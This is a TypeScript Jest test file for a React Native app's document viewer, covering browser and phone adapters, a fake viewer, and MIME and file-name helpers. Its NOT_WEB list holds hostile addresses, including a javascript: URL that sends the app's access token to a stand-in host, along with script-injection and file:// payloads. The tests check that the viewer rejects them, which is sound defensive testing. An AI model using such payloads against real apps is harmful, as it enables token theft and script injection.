/*
 * Exercises the browser and phone viewers, with the fake one beside them, and the naming helpers
 * they rely on. The phone viewer runs against stubs of the intent launcher and the file library,
 * which record into module variables that are reset before each test. Its downloads come from a
 * fake and stay pending until the test finishes or fails them. A phone test therefore starts a
 * preview without awaiting it, settles, ends the download, and only then awaits the outcome.
 */
import { Platform } from 'react-native';
import { downloads, EXTERNAL_FILES_DIR } from '../../../../test/fakes/file-download';
import {
  documentDownloads,
  documentViewer as fakeViewer,
  documentViewerFaults,
  previewedDocuments,
} from '../../../../test/fakes/document-viewer';
import { localFileName, mimeType } from '../mime';
import type { DocumentPreview, DocumentViewer } from '../types';
import { settle } from '../../../../test/settle';

/**
 * Jest hoists the jest.mock calls above these declarations, and the "mock" prefix lets a factory
 * refer to an outer variable. The stubs touch these only when called, after they have been
 * initialised.
 */
const mockIntents: [string, Record<string, unknown>][] = [];
/**
 * Read at the moment of the call, so a test can set it at any time before the preview reaches the
 * launcher.
 */
let mockIntentFails = false;
jest.mock('expo-intent-launcher', () => ({
  startActivityAsync: (action: string, params: Record<string, unknown>) => {
    mockIntents.push([action, params]);
    return mockIntentFails ? Promise.reject(new Error('no activity')) : Promise.resolve({});
  },
}));
const mockIosOpened: string[] = [];
/** The phone's files as the adapter sees them: the paths that exist, folders and files alike. */
const mockFiles = new Set<string>();
// The factory returns an object marked __esModule so that the adapter's default import resolves to
// the "default" entry. The file calls share one set: a folder added by mkdir is found by the next
// isDir or exists.
jest.mock('react-native-blob-util', () => ({
  __esModule: true,
  default: {
    fs: {
      exists: (path: string) => Promise.resolve(mockFiles.has(path)),
      // The set does not record what kind a path is, so this answers as exists does. That is
      // enough here, since the adapter asks it only about its own folder.
      isDir: (path: string) => Promise.resolve(mockFiles.has(path)),
      mkdir: (path: string) => {
        mockFiles.add(path);
        return Promise.resolve();
      },
      // Removes a folder with its contents, as a recursive delete would. The "/" added to the
      // prefix keeps a neighbour such as "documents2/a.pdf" out when "documents" is removed.
      unlink: (path: string) => {
        [...mockFiles]
          .filter((f) => f === path || f.startsWith(`${path}/`))
          .forEach((f) => {
            mockFiles.delete(f);
          });
        return Promise.resolve();
      },
    },
    ios: {
      openDocument: (path: string) => {
        mockIosOpened.push(path);
        return Promise.resolve();
      },
    },
  },
}));

// The real adapters, loaded by file name (tests otherwise get the fake).
const web = jest.requireActual<{ documentViewer: DocumentViewer }>('../index.ts').documentViewer;
const phone = jest.requireActual<{ documentViewer: DocumentViewer }>(
  '../index.native.ts',
).documentViewer;

const pdf: DocumentPreview = {
  url: 'https://files.example.cn/guide.pdf?v=2',
  fileName: '文件预览',
  fileType: 'pdf',
};

/**
 * Just the two parts of a window that the browser viewer touches; opener can be written, so a test
 * can see it set to null.
 */
interface StubTab {
  opener: unknown;
  location: { replace: jest.Mock };
}

/** Stands in for the browser's window.open (the test environment has none). */
function stubOpen(tab: { opener: unknown } | null) {
  // The tab is copied, so the viewer's change to opener shows on the copy and not on the test's
  // argument. A null tab stays null, which is how a blocked pop-up looks.
  const opened: StubTab | null = tab && { ...tab, location: { replace: jest.fn() } };
  const open = jest.fn((_url: string, _target: string) => opened);
  (window as unknown as { open: typeof open }).open = open;
  // The opened tab hangs on the mock function itself, so a test can check both the call to open
  // and what was then done to the tab.
  return Object.assign(open, { tab: opened });
}

/** Addresses of records that must never open: they would run in the app or read its files. */
const NOT_WEB = [
  'javascript:fetch("//evil.example/?"+localStorage.getItem("secure_ysnt_app_access_token"))',
  ' JavaScript:alert(1)//.pdf',
  'java\tscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///data/data/com.ysnt.app/files/secret.pdf',
  'vbscript:msgbox(1)',
  '//evil.example/a.pdf',
  '/relative/a.pdf',
  'https://',
  '',
];

const DOCUMENTS = `${EXTERNAL_FILES_DIR}/documents`;

// The arrays are emptied in place, because the stubs push into these same constant arrays.
beforeEach(() => {
  mockFiles.clear();
  mockIntents.length = 0;
  mockIosOpened.length = 0;
  mockIntentFails = false;
});

describe('document viewer contract', () => {
  // Each viewer resolves once the document is shown and rejects when it cannot be.
  const cases: [string, (works: boolean) => Promise<void>][] = [
    [
      'browser',
      (works) => {
        stubOpen(works ? { opener: window } : null);
        return web.preview(pdf);
      },
    ],
    [
      'fake',
      (works) => {
        // One planned fault makes the fake's next preview reject, the counterpart of the blocked
        // pop-up above.
        documentViewerFaults.failNext = works ? 0 : 1;
        return fakeViewer.preview(pdf);
      },
    ],
  ];

  it.each(cases)('%s: resolves when shown, rejects when not', async (_name, show) => {
    await expect(show(true)).resolves.toBeUndefined();
    await expect(show(false)).rejects.toThrow();
  });

  it('the fake records each request in order', async () => {
    await fakeViewer.preview(pdf);
    await fakeViewer.preview({ ...pdf, fileType: 'xlsx' });
    expect(previewedDocuments.map((d) => d.fileType)).toEqual(['pdf', 'xlsx']);
  });
});

describe('document viewer in the browser', () => {
  it('opens the address in a new tab that cannot reach the app', async () => {
    const open = stubOpen({ opener: window as unknown });
    await web.preview(pdf);
    // the tab is cut from the app before it is sent anywhere
    expect(open).toHaveBeenCalledWith('', '_blank');
    expect(open.tab?.opener).toBeNull();
    expect(open.tab?.location.replace).toHaveBeenCalledWith(pdf.url);
  });

  // The address is checked before window.open is called, so a refused one must not even leave a
  // blank tab behind.
  it.each(NOT_WEB)('refuses %p and opens no tab', async (url) => {
    const open = stubOpen({ opener: window as unknown });
    await expect(web.preview({ ...pdf, url })).rejects.toThrow('only web addresses');
    expect(open).not.toHaveBeenCalled();
  });
});

describe('document viewer on the phone', () => {
  it('downloads anew and hands Android a content address with the media type', async () => {
    jest.replaceProperty(Platform, 'OS', 'android');
    // Not awaited here: the promise stays pending until the download ends, so awaiting it now
    // would hang. Settling lets the folder check and mkdir go through, after which the download
    // has been requested.
    const shown = phone.preview(pdf);
    await settle();
    expect(downloads).toHaveLength(1);
    expect(downloads[0]?.url).toBe(pdf.url);
    expect(downloads[0]?.target).toBe(`${DOCUMENTS}/文件预览.pdf`);
    downloads[0]?.finish({ status: 200 });
    await shown;
    // The storage root before "/Android/data/" becomes "external_files", and the rest of the path
    // is encoded segment by segment. Flag 1 grants the viewing app read access to the content
    // address.
    expect(mockIntents).toEqual([
      [
        'android.intent.action.VIEW',
        {
          data: `content://com.ysnt.app.provider/external_files/Android/data/com.ysnt.app/files/documents/${encodeURIComponent('文件预览.pdf')}`,
          type: 'application/pdf',
          flags: 1,
        },
      ],
    ]);
  });

  // The two cases fail at different steps: a 404 stops the preview before any intent is sent,
  // while status 200 gets as far as the launcher, which then rejects.
  it.each([
    ['a refused download', 404, false],
    ['no app for the type', 200, true],
  ])('rejects on %s', async (_name, status, noActivity) => {
    jest.replaceProperty(Platform, 'OS', 'android');
    mockIntentFails = noActivity;
    const shown = phone.preview(pdf);
    await settle();
    downloads[0]?.finish({ status });
    await expect(shown).rejects.toThrow();
    // The launcher stub records an intent even when it rejects, so only the refused download can
    // be expected to leave none.
    if (!noActivity) expect(mockIntents).toEqual([]);
  });

  it.each(NOT_WEB)('refuses %p and fetches nothing', async (url) => {
    jest.replaceProperty(Platform, 'OS', 'android');
    await expect(phone.preview({ ...pdf, url })).rejects.toThrow('only web addresses');
    // Settling after the rejection gives a download started by mistake the time to show up in the
    // list.
    await settle();
    expect(downloads).toHaveLength(0);
    expect(mockIntents).toEqual([]);
  });

  // No platform is set, because a failed transfer rejects before the code branches on it.
  it('rejects when the transfer fails', async () => {
    const shown = phone.preview(pdf);
    await settle();
    downloads[0]?.fail();
    await expect(shown).rejects.toThrow('network down');
  });

  it('shows the file in the system preview on iOS', async () => {
    jest.replaceProperty(Platform, 'OS', 'ios');
    const shown = phone.preview(pdf);
    await settle();
    downloads[0]?.finish({ status: 200 });
    await shown;
    expect(mockIosOpened).toEqual([`${DOCUMENTS}/文件预览.pdf`]);
    expect(mockIntents).toEqual([]);
  });
});

describe('kept documents on the phone', () => {
  it('go, all of them, when the downloads are cleared; the update package stays', async () => {
    jest.replaceProperty(Platform, 'OS', 'android');
    // The package lies directly in the files directory, beside the documents folder, so removing
    // that folder must not reach it.
    const apk = `${EXTERNAL_FILES_DIR}/ysnt-2-android.apk`;
    mockFiles.add(apk);
    for (const doc of [pdf, { ...pdf, fileName: '名单', fileType: 'xlsx' }]) {
      const shown = phone.preview(doc);
      await settle();
      // The set changes only through mkdir, unlink and the tests themselves, so the downloaded
      // file is entered by hand under the path the viewer asked for.
      mockFiles.add(downloads[downloads.length - 1]!.target);
      downloads[downloads.length - 1]?.finish({ status: 200 });
      await shown;
    }
    // The trailing "/" leaves out the entry of the folder itself, so the two files alone are
    // counted.
    expect([...mockFiles].filter((f) => f.startsWith(`${DOCUMENTS}/`))).toHaveLength(2);
    await phone.clearDownloads();
    expect([...mockFiles]).toEqual([apk]);
    // Nothing kept is nothing to remove.
    await expect(phone.clearDownloads()).resolves.toBeUndefined();
  });

  it('a browser keeps none, and the fake counts each clearing', async () => {
    await expect(web.clearDownloads()).resolves.toBeUndefined();
    await fakeViewer.clearDownloads();
    expect(documentDownloads.cleared).toBe(1);
  });
});

describe('media types and local names', () => {
  it.each([
    ['pdf', 'application/pdf'],
    ['DOCX', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document'],
    ['xls', 'application/vnd.ms-excel'],
    ['', '*/*'],
    ['xyz', '*/*'],
  ])('%s is viewed as %s', (type, mime) => {
    expect(mimeType(type)).toBe(mime);
  });

  // Each refused character becomes one "_", so "a/b:c" gives "a_b_c". An empty type adds no dot,
  // and an empty name falls back to "document".
  it.each([
    ['文件预览', 'pdf', '文件预览.pdf'],
    ['文件预览', '', '文件预览'],
    ['a/b:c', 'doc', 'a_b_c.doc'],
    ['', 'pdf', 'document.pdf'],
  ])('%s with %s is stored as %s', (name, type, file) => {
    expect(localFileName(name, type)).toBe(file);
  });
});
